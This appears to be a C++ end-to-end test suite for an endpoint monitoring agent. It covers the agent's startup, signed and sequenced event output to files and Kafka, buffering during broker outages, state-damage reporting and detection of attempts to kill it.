// The built agent driven from outside, in its own mount namespace (see ns-run.sh).
#include <arpa/inet.h>
#include <dirent.h>
#include <fcntl.h>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <openssl/evp.h>
#include <openssl/hmac.h>
#include <poll.h>
#include <signal.h>
#include <sys/prctl.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <filesystem>
#include <functional>
#include <map>
#include <nlohmann/json.hpp>
#include <regex>
#include <set>
#include <thread>

#include "base/files.h"
#include "base/text.h"
#include "base/time.h"
#include "ed25519.h"
#include "http_server.h"
#include "journal_fixture.h"
#include "kafka_broker.h"
#include "logger/logger.h"
#include "sntp_peer.h"
#include "test_paths.h"
#include "testutil.h"

namespace kesti {
namespace {

using namespace std::chrono_literals;

// One run of the agent with its output in a file.
class AgentProcess {
 public:
  // wrapper, when given, runs the agent (inside the namespace).
  AgentProcess(const testing::TempDir& dir, std::vector<std::string> args,
               std::vector<std::string> env = {}, const std::string& input = "",
               std::vector<std::string> wrapper = {})
      : log_(dir / "agent.out") {
    std::vector<std::string> argv = {KESTI_NS_RUN, dir / "ns"};
    argv.insert(argv.end(), wrapper.begin(), wrapper.end());
    argv.push_back(KESTI_AGENT_BIN);
    argv.insert(argv.end(), args.begin(), args.end());
    std::string in_path = dir / "agent.in";
    (void)base::WriteFileAtomic(in_path, input, 0600);
    (void)base::WriteFileAtomic(log_, "", 0600);  // no output of an earlier run is read
    testing::Argv exec(argv);
    pid_ = ::fork();
    if (pid_ == 0) {
      int out = ::open(log_.c_str(), O_WRONLY | O_APPEND);
      int in = ::open(in_path.c_str(), O_RDONLY);
      ::dup2(out, 1);
      ::dup2(out, 2);
      ::dup2(in, 0);
      ::chdir(dir.path().c_str());
      for (const auto& e : env) ::putenv(const_cast<char*>(e.c_str()));
      exec.Exec();
    }
  }
  ~AgentProcess() {
    if (pid_ > 0 && !exited_) {
      ::kill(pid_, SIGKILL);
      ::waitpid(pid_, nullptr, 0);
    }
  }

  std::string Output() const { return base::ReadFile(log_).value_or(""); }

  bool WaitForOutput(const std::string& needle, std::chrono::milliseconds limit = 20s) {
    auto end = std::chrono::steady_clock::now() + limit;
    while (std::chrono::steady_clock::now() < end) {
      if (Output().find(needle) != std::string::npos) return true;
      std::this_thread::sleep_for(20ms);
    }
    return false;
  }

  // Waits until needle was said at least n times.
  bool WaitForOutputCount(const std::string& needle, size_t n, std::chrono::milliseconds limit) {
    auto end = std::chrono::steady_clock::now() + limit;
    while (std::chrono::steady_clock::now() < end) {
      const std::string text = Output();
      size_t count = 0;
      for (size_t at = text.find(needle); at != std::string::npos;
           at = text.find(needle, at + needle.size())) {
        ++count;
      }
      if (count >= n) return true;
      std::this_thread::sleep_for(20ms);
    }
    return false;
  }

  // The exit status, or -1 when the process has not ended within limit.
  int Wait(std::chrono::milliseconds limit = 10s) {
    auto end = std::chrono::steady_clock::now() + limit;
    while (std::chrono::steady_clock::now() < end) {
      int status;
      if (::waitpid(pid_, &status, WNOHANG) == pid_) {
        exited_ = true;
        return WIFEXITED(status) ? WEXITSTATUS(status) : 128 + WTERMSIG(status);
      }
      std::this_thread::sleep_for(10ms);
    }
    return -1;
  }

  void Signal(int sig) { ::kill(pid_, sig); }
  pid_t Pid() const { return pid_; }

 private:
  std::string log_;
  pid_t pid_ = -1;
  bool exited_ = false;
};

class AgentE2E : public ::testing::Test {
 protected:
  void SetUp() override {
    if (::geteuid() != 0) GTEST_SKIP() << "needs root for a private mount namespace";
    // Each test's links, routes and firewall rules are its own: none outlives it.
    net_.emplace();
    ASSERT_TRUE(net_->Entered()) << "private network namespace";
  }
  // A Kafka output with a buffer in the test directory and collections every interval.
  std::string kafkaYaml(const std::string& mode, const std::string& interval = "1s") const {
    return "publisher:\n  mode: " + mode +
           "\nkafka:\n  topic: cyber.raw\n  batch_size: 10\n  flush_interval_ms: 50\n"
           "  retry_max: 3\nbuffer:\n  enabled: true\n  path: " +
           (dir_ / "buffer") +
           "\n  max_size_mb: 10\n  flush_interval_seconds: 1\n"
           "collection:\n  cpu_interval: " +
           interval + "\n  memory_interval: " + interval + "\n  disk_interval: " + interval + "\n";
  }
  // The sequence numbers that reached the topic.
  static std::set<uint64_t> numbersOn(const testing::MockBroker& broker) {
    std::set<uint64_t> numbers;
    for (const auto& [k, value] : broker.Read("cyber.raw")) {
      numbers.insert(nlohmann::json::parse(value)["sequence_number"].get<uint64_t>());
    }
    return numbers;
  }
  // The number the agent reserved up to, as its file says (0 before it has one).
  uint64_t persistedSequence() const {
    auto text = base::ReadFile(dir_ / "ns/etc-kesti/agent-sequence");
    std::string_view digits = text ? base::TrimSpace(*text) : "";
    return digits.empty() ? 0 : std::stoull(std::string(digits));
  }
  std::optional<testing::PrivateNetwork> net_;
  testing::TempDir dir_;
};

TEST_F(AgentE2E, StartsWithBuiltInConfigAndStopsCleanlyOnSigterm) {
  AgentProcess agent(dir_, {"-config", "/nonexistent.yaml"}, {"NORVA_KAFKA_BROKERS="});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  std::string out = agent.Output();
  EXPECT_NE(out.find("level=WARN msg=\"[config] configuration file \\\"/nonexistent.yaml\\\" not "
                     "found: using the built-in configuration"),
            std::string::npos)
      << out;
  EXPECT_NE(out.find("[protect] ptrace protection activée (PR_SET_DUMPABLE=0)"), std::string::npos);
  EXPECT_NE(out.find("msg=\"=== NORVA — Endpoint Agent v0.2.0 ===\""), std::string::npos) << out;
  EXPECT_NE(out.find("msg=\"[main] démarrage\" build=dev args=\"[" KESTI_AGENT_BIN
                     " -config /nonexistent.yaml]\" broker_recu=\"\" "
                     "broker_effectif=[localhost:9092]"),
            std::string::npos)
      << out;
  // Not dumpable, so not traceable by unprivileged processes.
  std::string status =
      base::ReadFile("/proc/" + std::to_string(agent.Pid()) + "/status").value_or("");
  EXPECT_NE(status.find("TracerPid:\t0"), std::string::npos);

  // Far within the stop's 15-s budget, also on a loaded machine (the suite runs two tests at a
  // time, under the sanitizers, while every collector takes its first reading).
  auto stop = std::chrono::steady_clock::now();
  agent.Signal(SIGTERM);
  EXPECT_EQ(agent.Wait(5s), 0) << agent.Output();
  EXPECT_LT(std::chrono::steady_clock::now() - stop, 5s);
  EXPECT_NE(agent.Output().find("[main] shutting down — draining events…"), std::string::npos);
}

TEST_F(AgentE2E, IdentityIsPersistedThenReusedAndHostIsReported) {
  std::string id_file = dir_ / "ns/etc-kesti/agent-id";
  std::string id;
  {
    AgentProcess agent(dir_, {"-config", "/nonexistent.yaml"});
    ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
    id = std::string(base::TrimSpace(base::ReadFile(id_file).value_or("")));
    ASSERT_EQ(id.size(), 36u);
    std::string out = agent.Output();
    EXPECT_NE(
        out.find("[manager] new agent-id generated and saved: " + id + " → /etc/kesti/agent-id"),
        std::string::npos)
        << out;
    std::string host(base::TrimSpace(*base::ReadFile("/proc/sys/kernel/hostname")));
    EXPECT_NE(out.find("[manager] host=" + host + " ip="), std::string::npos) << out;
    EXPECT_NE(out.find(" os=linux/"), std::string::npos);
    for (const char* c : {"cpu", "memory", "disk", "hardware", "fans", "process", "processevents",
                          "filesystem", "downloads", "fim", "yarascan", "heartbeat"}) {
      // Each collector's task says so itself, possibly after the run loop's own line.
      EXPECT_TRUE(agent.WaitForOutput(std::string("[manager] starting collector: ") + c, 5s)) << c;
    }
    EXPECT_NE(out.find("msg=\"[main] agent running\" collectors=30"), std::string::npos);
    agent.Signal(SIGTERM);
    ASSERT_EQ(agent.Wait(5s), 0);
  }
  // The home location is never written while /etc/kesti takes the file.
  EXPECT_FALSE(base::ReadFile(dir_ / "ns/home/.kesti/agent-id"));
  AgentProcess again(dir_, {"-config", "/nonexistent.yaml"});
  ASSERT_TRUE(again.WaitForOutput("[main] agent running")) << again.Output();
  EXPECT_EQ(again.Output().find("new agent-id generated"), std::string::npos);
  EXPECT_EQ(std::string(base::TrimSpace(*base::ReadFile(id_file))), id);
  again.Signal(SIGTERM);
  EXPECT_EQ(again.Wait(2s), 0);
}

// The event of one published line, whose signature is checked here with OpenSSL directly: the
// HMAC-SHA256 of the line without its signature member.
nlohmann::json expectSignedBy(const std::string& line, const std::string& key) {
  auto doc = nlohmann::json::parse(line);
  std::string sig = doc["signature"];
  std::string member = ",\"signature\":\"" + sig + "\"";
  std::string unsigned_bytes = line;
  unsigned_bytes.erase(unsigned_bytes.find(member), member.size());
  unsigned char mac[32];
  unsigned int len = 0;
  HMAC(EVP_sha256(), key.data(), static_cast<int>(key.size()),
       reinterpret_cast<const unsigned char*>(unsigned_bytes.data()), unsigned_bytes.size(), mac,
       &len);
  char hex[65];
  for (int i = 0; i < 32; ++i) std::snprintf(hex + 2 * i, 3, "%02x", mac[i]);
  EXPECT_EQ(sig, std::string(hex)) << line;
  return doc;
}

// Lines of the day's event file, with the key that signed them checked independently.
std::vector<nlohmann::json> readSignedEvents(const std::string& events_dir, const std::string& key,
                                             std::vector<std::string>* raw_lines = nullptr) {
  std::vector<nlohmann::json> out;
  DIR* d = ::opendir(events_dir.c_str());
  std::vector<std::string> files;
  while (d && (errno = 0, true)) {
    dirent* e = ::readdir(d);
    if (!e) break;
    std::string n = e->d_name;
    if (n.ends_with(".jsonl")) files.push_back(events_dir + "/" + n);
  }
  if (d) ::closedir(d);
  EXPECT_EQ(files.size(), 1u);
  if (files.empty()) return out;
  std::string content = base::ReadFile(files[0]).value_or("");
  size_t pos = 0;
  while (pos < content.size()) {
    size_t nl = content.find('\n', pos);
    std::string line = content.substr(pos, nl - pos);
    pos = nl + 1;
    if (raw_lines) raw_lines->push_back(line);
    out.push_back(expectSignedBy(line, key));
  }
  return out;
}

// Waits until done() holds, looking every 50 ms, or until limit has passed; whether it held.
bool waitUntil(const std::function<bool()>& done, std::chrono::milliseconds limit = 20s) {
  const auto end = std::chrono::steady_clock::now() + limit;
  while (!done()) {
    if (std::chrono::steady_clock::now() > end) return false;
    std::this_thread::sleep_for(50ms);
  }
  return true;
}

// The text of every event file of the directory.
std::string eventText(const std::string& events_dir) {
  std::string text;
  std::error_code ec;
  for (const auto& e : std::filesystem::directory_iterator(events_dir, ec)) {
    text += base::ReadFile(e.path().string()).value_or("");
  }
  return text;
}

// Waits until the event files hold every needle, or limit has passed; whether they did.
bool eventsHold(const std::string& events_dir, const std::vector<std::string>& needles,
                std::chrono::milliseconds limit = 20s) {
  return waitUntil(
      [&] {
        const std::string text = eventText(events_dir);
        return std::all_of(needles.begin(), needles.end(),
                           [&](const std::string& n) { return text.find(n) != std::string::npos; });
      },
      limit);
}

// How many times needle is in the event files.
size_t eventCount(const std::string& events_dir, const std::string& needle) {
  const std::string text = eventText(events_dir);
  size_t n = 0;
  for (size_t at = text.find(needle); at != std::string::npos; at = text.find(needle, at + 1)) ++n;
  return n;
}

TEST_F(AgentE2E, FileModeWritesNumberedSignedEventsAndContinuesAfterRestart) {
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "file.yaml",
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "agent:\n  location: Lab\n  equipment_type: server\n"
                                    "collection:\n  cpu_interval: 1s\n  memory_interval: 1s\n"
                                    "  disk_interval: 1s\n",
                                    0600));
  const std::string events = dir_ / "events";
  static constexpr const char* kSources[] = {"cpu", "disk", "memory", "processevents"};
  uint64_t last = 0;
  for (int run = 0; run < 2; ++run) {
    AgentProcess agent(dir_, {"-config", dir_ / "file.yaml"}, {"NORVA_EVENTS_DIR=" + events});
    ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
    EXPECT_NE(agent.Output().find("[main] publisher mode=file (JSONL local, pas de Kafka)"),
              std::string::npos);
    // Every source has spoken, and enough has been numbered.
    ASSERT_TRUE(waitUntil([&] {
      const std::string text = eventText(events);
      return eventCount(events, "\"sequence_number\"") >= last + 6 &&
             std::all_of(std::begin(kSources), std::end(kSources), [&](const char* s) {
               return text.find("\"source\":\"" + std::string(s) + "\"") != std::string::npos;
             });
    })) << agent.Output();
    agent.Signal(SIGTERM);
    auto stop = std::chrono::steady_clock::now();
    ASSERT_EQ(agent.Wait(12s), 0) << agent.Output();
    EXPECT_LT(std::chrono::steady_clock::now() - stop, 12s);
    EXPECT_NE(agent.Output().find("msg=\"[main] stopped\" sent="), std::string::npos);

    std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
    ASSERT_EQ(key.size(), 32u);
    std::vector<std::string> lines;
    auto evs = readSignedEvents(events, key, &lines);
    ASSERT_GE(evs.size(), last + 6) << agent.Output();
    std::set<std::string> sources;
    for (size_t i = 0; i < evs.size(); ++i) {
      // Numbered without a gap across both runs: the second continues above the first.
      EXPECT_EQ(evs[i]["sequence_number"], i + 1) << lines[i];
      EXPECT_EQ(evs[i]["location"], "Lab");
      sources.insert(evs[i]["source"]);
    }
    for (const char* s : kSources) EXPECT_TRUE(sources.count(s)) << s;
    last = evs.back()["sequence_number"];
    uint64_t persisted = std::stoull(
        std::string(base::TrimSpace(*base::ReadFile(dir_ / "ns/etc-kesti/agent-sequence"))));
    EXPECT_GE(persisted, last);
  }
}

// The agent records its executable at its first start, hears a kill aimed at it that lives
// milliseconds, and reports the SIGTERM of a process that is not its service manager before it
// stops.
TEST_F(AgentE2E, TheAgentWatchesItsOwnExecutableAndWhoStopsIt) {
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "self.yaml",
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "collection:\n  selfprotect_interval: 1s\n",
                                    0600));
  const std::string events = dir_ / "events";
  AgentProcess agent(dir_, {"-config", dir_ / "self.yaml"}, {"NORVA_EVENTS_DIR=" + events});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  ASSERT_TRUE(eventsHold(events, {"Baseline binaire établie"})) << agent.Output();
  // Signal 0: a kill that asks only whether the agent is there.
  const std::string pid = std::to_string(agent.Pid());
  pid_t killer = ::fork();
  if (killer == 0) {
    ::execl("/bin/kill", "/bin/kill", "-0", pid.c_str(), nullptr);
    ::_exit(127);
  }
  ::waitpid(killer, nullptr, 0);
  ASSERT_TRUE(eventsHold(events, {"CRITICAL: attempt to kill agent (PID " + pid + ") detected"}))
      << agent.Output();
  // -status, in the agent's mount namespace, where its state is.
  cmdutil::Options o;
  o.timeout = 20s;
  auto status = cmdutil::CommandContext(
      {}, {"/usr/bin/nsenter", "-t", pid, "-m", "--", KESTI_AGENT_BIN, "-status"}, o);
  ASSERT_TRUE(status);
  EXPECT_EQ(status->exit_code, 0) << status->out << status->err;
  EXPECT_NE(status->out.find("PID " + pid), std::string::npos) << status->out;
  EXPECT_NE(status->out.find("publisher: mode file"), std::string::npos) << status->out;
  EXPECT_NE(status->out.find("selfprotect"), std::string::npos) << status->out;
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(12s), 0) << agent.Output();
  EXPECT_NE(agent.Output().find("[selfprotect] stop requested: SIGTERM from pid=" +
                                std::to_string(::getpid())),
            std::string::npos)
      << agent.Output();

  const std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
  const std::string record = *base::ReadFile(dir_ / "ns/etc-kesti/agent.sha256");
  EXPECT_EQ(record.size(), 65u);
  bool baseline = false, kill = false, stop = false;
  for (const auto& ev : readSignedEvents(events, key)) {
    if (ev["source"] == "binary_integrity") {
      baseline = ev["severity"] == "INFO" && ev["details"]["current_hash"] == record.substr(0, 64);
    } else if (ev["source"] == "selfprotect" && ev["details"].contains("kill_attempts")) {
      for (const auto& line : ev["details"]["kill_attempts"]) {
        kill = kill || line.get<std::string>().ends_with("/bin/kill -0 " + pid);
      }
    } else if (ev["source"] == "selfprotect" && ev["details"].contains("stop_signal")) {
      stop = ev["severity"] == "HIGH" && ev["details"]["stop_signal"]["pid"] == ::getpid() &&
             ev["details"]["stop_signal"]["signal"] == "SIGTERM";
    }
  }
  EXPECT_TRUE(baseline);
  EXPECT_TRUE(kill);
  EXPECT_TRUE(stop);
  // The last status, with the final counters, says the agent stopped.
  auto last = nlohmann::json::parse(*base::ReadFile(dir_ / "ns/etc-kesti/agent-status.json"));
  EXPECT_EQ(last["running"], false);
  EXPECT_GT(last["publisher"]["sent"].get<int>(), 0);
}

TEST_F(AgentE2E, KafkaModeSendsEveryEventToTheTopic) {
  testing::MockBroker broker("cyber.raw");
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "kafka.yaml", kafkaYaml("kafka"), 0600));
  AgentProcess agent(dir_, {"-config", dir_ / "kafka.yaml", "-broker", broker.Bootstrap()});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  EXPECT_NE(agent.Output().find("[kafka] connected to brokers: [" + broker.Bootstrap() + "]"),
            std::string::npos)
      << agent.Output();
  ASSERT_TRUE(waitUntil([&] { return broker.Read("cyber.raw").size() >= 6; })) << agent.Output();
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(12s), 0) << agent.Output();
  std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
  std::string id(base::TrimSpace(*base::ReadFile(dir_ / "ns/etc-kesti/agent-id")));
  auto messages = broker.Read("cyber.raw");
  ASSERT_GE(messages.size(), 6u) << agent.Output();
  std::set<uint64_t> numbers;
  for (const auto& [k, value] : messages) {
    EXPECT_EQ(k, id);
    auto doc = expectSignedBy(value, key);
    numbers.insert(doc["sequence_number"].get<uint64_t>());
  }
  EXPECT_EQ(numbers.size(), messages.size());
  EXPECT_EQ(*numbers.begin(), 1u);
  EXPECT_EQ(*numbers.rbegin(), messages.size());  // no gap
}

TEST_F(AgentE2E, BrokerAbsentAtStartGetsTheWholePeriodLaterInModeBoth) {
  testing::MockBroker broker("cyber.raw");
  broker.Down();
  // Another user made the buffer directory first: the agent keeps a private one instead.
  ASSERT_EQ(::mkdir((dir_ / "buffer").c_str(), 0700), 0);
  ASSERT_EQ(::chown((dir_ / "buffer").c_str(), 65534, 65534), 0);
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "both.yaml",
                                    kafkaYaml("both") + "file:\n  output_dir: " +
                                        (dir_ / "events") + "\n  flush_interval_seconds: 1\n",
                                    0600));
  AgentProcess agent(dir_, {"-config", dir_ / "both.yaml", "-broker", broker.Bootstrap()});
  // The collectors start without waiting for the brokers: the buffer keeps what they find.
  const auto started = std::chrono::steady_clock::now();
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  EXPECT_LT(std::chrono::steady_clock::now() - started, 4s) << agent.Output();
  ASSERT_TRUE(agent.WaitForOutput("using buffer only")) << agent.Output();
  EXPECT_NE(agent.Output().find("[main] buffer directory refused, using a private one"),
            std::string::npos)
      << agent.Output();
  // Events of this period go to the buffer (and to the files).
  ASSERT_TRUE(waitUntil([&] { return eventCount(dir_ / "events", "\"sequence_number\"") >= 5; }))
      << agent.Output();
  broker.Up();
  ASSERT_TRUE(agent.WaitForOutput("[kafka] connected to brokers: [" + broker.Bootstrap() + "]"))
      << agent.Output();
  // The buffer's content reaches the topic, numbered from the first on.
  ASSERT_TRUE(waitUntil([&] {
    auto n = numbersOn(broker);
    return n.size() >= 9 && *n.begin() == 1 && n.size() == *n.rbegin();
  })) << agent.Output();
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
  std::set<uint64_t> numbers;
  for (const auto& [k, value] : broker.Read("cyber.raw")) {
    numbers.insert(nlohmann::json::parse(value)["sequence_number"].get<uint64_t>());
  }
  // Every number from the first on reached the topic, those of the outage included.
  ASSERT_FALSE(numbers.empty()) << agent.Output();
  EXPECT_EQ(*numbers.begin(), 1u);
  EXPECT_EQ(numbers.size(), *numbers.rbegin()) << agent.Output();
  EXPECT_GE(numbers.size(), 9u);
}

TEST_F(AgentE2E, OutageWhileConnectedThenStopLosesNoNumber) {
  testing::MockBroker broker("cyber.raw");
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "fast.yaml", kafkaYaml("kafka", "10ms"), 0600));
  {
    AgentProcess agent(dir_, {"-config", dir_ / "fast.yaml", "-broker", broker.Bootstrap()});
    ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
    ASSERT_TRUE(waitUntil([&] { return numbersOn(broker).size() >= 100; })) << agent.Output();
    broker.Down();
    ASSERT_TRUE(agent.WaitForOutput(" lost — using buffer only")) << agent.Output();
    ASSERT_TRUE(waitUntil([&] { return persistedSequence() > 400; })) << agent.Output();
    auto stop = std::chrono::steady_clock::now();
    agent.Signal(SIGTERM);
    ASSERT_EQ(agent.Wait(16s), 0) << agent.Output();
    EXPECT_LT(std::chrono::steady_clock::now() - stop, 15s);
    EXPECT_NE(agent.Output().find("msg=\"[main] stopped\""), std::string::npos) << agent.Output();
    EXPECT_NE(agent.Output().find(" lost — using buffer only"), std::string::npos)
        << agent.Output();
  }
  const uint64_t last = persistedSequence();
  ASSERT_GT(last, 300u);
  broker.Up();
  AgentProcess again(dir_, {"-config", dir_ / "fast.yaml", "-broker", broker.Bootstrap()});
  ASSERT_TRUE(again.WaitForOutput("[kafka] connected to brokers")) << again.Output();
  std::set<uint64_t> numbers;
  for (int i = 0; i < 40; ++i) {
    numbers = numbersOn(broker);
    if (numbers.size() >= last && *numbers.begin() == 1 &&
        *std::next(numbers.begin(), static_cast<long>(last) - 1) == last) {
      break;
    }
    std::this_thread::sleep_for(500ms);
  }
  again.Signal(SIGTERM);
  EXPECT_EQ(again.Wait(16s), 0) << again.Output();
  // Every number of the first run, those of the outage and of the stop included.
  std::vector<uint64_t> missing;
  for (uint64_t n = 1; n <= last; ++n) {
    if (!numbers.count(n)) missing.push_back(n);
  }
  EXPECT_TRUE(missing.empty()) << missing.size() << " of " << last << " missing, first "
                               << missing.front();
}

// A buffer that fills during an outage drops its oldest segments, and says so in the stream: the
// loss records name every number that never arrived, -verify takes the topic as complete, and
// fails once a loss record is taken out.
TEST_F(AgentE2E, AFullBufferDuringAnOutageIsAccountedForInTheStream) {
  testing::MockBroker broker("cyber.raw");
  std::string yaml = kafkaYaml("kafka", "10ms");
  yaml.replace(yaml.find("max_size_mb: 10"), 15, "max_size_mb: 1");
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "small.yaml", yaml, 0600));
  AgentProcess agent(dir_, {"-config", dir_ / "small.yaml", "-broker", broker.Bootstrap()});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  ASSERT_TRUE(waitUntil([&] { return numbersOn(broker).size() >= 50; })) << agent.Output();
  broker.Down();
  ASSERT_TRUE(agent.WaitForOutput(" lost — using buffer only")) << agent.Output();
  // Several segments dropped.
  ASSERT_TRUE(
      agent.WaitForOutputCount("[buffer] max size reached (1 MB), dropping oldest entries", 3, 60s))
      << agent.Output();
  broker.Up();
  auto records = [&] {
    size_t n = 0;
    for (const auto& [k, value] : broker.Read("cyber.raw")) {
      n += value.find("\"reason\":\"events_lost\"") != std::string::npos ? 1 : 0;
    }
    return n;
  };
  ASSERT_TRUE(waitUntil([&] { return records() > 0; }, 60s)) << agent.Output();
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(16s), 0) << agent.Output();
  const std::string first_run = agent.Output();
  // What the buffer still held at the stop is sent by a second run.
  AgentProcess again(dir_, {"-config", dir_ / "small.yaml", "-broker", broker.Bootstrap()});
  ASSERT_TRUE(again.WaitForOutput("[kafka] connected to brokers")) << again.Output();
  const uint64_t last = persistedSequence();
  ASSERT_TRUE(waitUntil(
      [&] {
        auto n = numbersOn(broker);
        return !n.empty() && *n.rbegin() > last + 20;
      },
      60s))
      << again.Output();
  again.Signal(SIGTERM);
  ASSERT_EQ(again.Wait(16s), 0) << again.Output();

  // Every number up to the first run's last is on the topic or named by a loss record.
  std::string all, without;
  uint64_t said_lost = 0, records_seen = 0;
  std::set<uint64_t> named;
  for (const auto& [k, value] : broker.Read("cyber.raw")) {
    all += value + "\n";
    auto doc = nlohmann::json::parse(value);
    if (doc["details"].is_object() && doc["details"].value("reason", "") == "events_lost") {
      EXPECT_EQ(doc["source"], "agent");
      said_lost += doc["details"]["count"].get<uint64_t>();
      for (const auto& r : doc["details"]["sequence_ranges"]) {
        for (uint64_t n = r[0]; n <= r[1]; ++n) named.insert(n);
      }
      if (records_seen++ == 0) continue;  // the first record left out of the second copy
    }
    without += value + "\n";
  }
  const auto on_topic = numbersOn(broker);
  uint64_t missing = 0;
  for (uint64_t n = 1; n <= *on_topic.rbegin(); ++n) {
    if (!on_topic.count(n)) {
      ++missing;
      EXPECT_TRUE(named.count(n)) << n << " missing and named by no loss record";
    }
  }
  EXPECT_GT(missing, 100u);
  EXPECT_EQ(said_lost, named.size()) << "every buffered event dropped carried its number";
  for (uint64_t n : named) EXPECT_FALSE(on_topic.count(n)) << n << " said lost but delivered";
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "topic.jsonl", all, 0600));
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "cut.jsonl", without, 0600));
  cmdutil::Options o;
  o.timeout = 30s;
  auto ok = cmdutil::CommandContext(
      {},
      {KESTI_AGENT_BIN, "-verify", "-key", dir_ / "ns/etc-kesti/agent.key", dir_ / "topic.jsonl"},
      o);
  ASSERT_TRUE(ok);
  EXPECT_EQ(ok->exit_code, 0) << ok->out;
  auto cut = cmdutil::CommandContext(
      {}, {KESTI_AGENT_BIN, "-verify", "-key", dir_ / "ns/etc-kesti/agent.key", dir_ / "cut.jsonl"},
      o);
  ASSERT_TRUE(cut);
  EXPECT_EQ(cut->exit_code, 1) << cut->out;
  // The first run's counters: what the buffer dropped is counted as dropped, not as sent.
  const size_t stopped = first_run.find("msg=\"[main] stopped\"");
  ASSERT_NE(stopped, std::string::npos) << first_run;
  const size_t at = first_run.find("dropped=", stopped);
  ASSERT_NE(at, std::string::npos) << first_run;
  EXPECT_GE(std::stoull(first_run.substr(at + 8)), said_lost) << first_run.substr(stopped);
}

TEST_F(AgentE2E, KillDuringAnOutageLosesAtMostAMoment) {
  testing::MockBroker broker("cyber.raw");
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "fast.yaml", kafkaYaml("kafka", "10ms"), 0600));
  std::set<uint64_t> before;
  {
    AgentProcess agent(dir_, {"-config", dir_ / "fast.yaml", "-broker", broker.Bootstrap()});
    ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
    ASSERT_TRUE(waitUntil([&] { return numbersOn(broker).size() >= 50; })) << agent.Output();
    broker.Down();
    ASSERT_TRUE(agent.WaitForOutput(" lost — using buffer only")) << agent.Output();
    ASSERT_TRUE(waitUntil([&] { return persistedSequence() > 600; })) << agent.Output();
    agent.Signal(SIGKILL);
    agent.Wait(5s);
  }
  // Reserved ahead: the file is at most 49 above the last number issued before the kill.
  const uint64_t reserved = persistedSequence();
  broker.Up();
  AgentProcess again(dir_, {"-config", dir_ / "fast.yaml", "-broker", broker.Bootstrap()});
  ASSERT_TRUE(again.WaitForOutput("[kafka] connected to brokers")) << again.Output();
  std::set<uint64_t> numbers;
  size_t missing = reserved;
  for (int i = 0; i < 40 && missing > 400; ++i) {
    std::this_thread::sleep_for(500ms);
    numbers = numbersOn(broker);
    missing = 0;
    for (uint64_t n = 1; n <= reserved; ++n) missing += numbers.count(n) ? 0 : 1;
  }
  again.Signal(SIGTERM);
  EXPECT_EQ(again.Wait(16s), 0) << again.Output();
  // About a second of events (some 200), and the reserved numbers never issued.
  EXPECT_LE(missing, 400u) << "of " << reserved;
  EXPECT_GT(reserved, 500u);
}

TEST_F(AgentE2E, DamagedStateIsReportedNotReused) {
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "file.yaml",
                                    "publisher:\n  mode: file\n"
                                    "collection:\n  cpu_interval: 1s\n  memory_interval: 1s\n"
                                    "  disk_interval: 1s\n",
                                    0600));
  ASSERT_TRUE(base::MakeDirs(dir_ / "ns/etc-kesti", 0750));
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "ns/etc-kesti/agent-sequence", "garbage\n", 0644));
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "ns/etc-kesti/agent.key", "truncated", 0600));
  const uint64_t floor =
      static_cast<uint64_t>(std::chrono::duration_cast<std::chrono::milliseconds>(
                                std::chrono::system_clock::now().time_since_epoch())
                                .count());
  const std::string events = dir_ / "events";
  AgentProcess agent(dir_, {"-config", dir_ / "file.yaml"}, {"NORVA_EVENTS_DIR=" + events});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  EXPECT_TRUE(eventsHold(events, {"sequence_state_unreadable", "signing_key_replaced"}))
      << agent.Output();
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(12s), 0) << agent.Output();
  std::string out = agent.Output();
  EXPECT_NE(out.find("level=ERROR msg=\"[main] sequence counter unreadable"), std::string::npos)
      << out;
  EXPECT_NE(out.find("level=ERROR msg=\"[main] signing key damaged, a new one was made\""),
            std::string::npos)
      << out;
  bool aside = false;
  for (const auto& e : std::filesystem::directory_iterator(dir_ / "ns/etc-kesti")) {
    if (e.path().filename().string().starts_with("agent.key.damaged-")) {
      aside = *base::ReadFile(e.path().string()) == "truncated";
    }
  }
  EXPECT_TRUE(aside);
  std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
  ASSERT_EQ(key.size(), 32u);
  std::map<std::string, int> reasons;
  for (const auto& ev : readSignedEvents(events, key)) {
    EXPECT_GT(ev["sequence_number"].get<uint64_t>(), floor);
    if (ev["severity"] == "CRITICAL") {
      EXPECT_EQ(ev["event_type"], "security");
      reasons[ev["details"]["reason"].get<std::string>()]++;
    }
  }
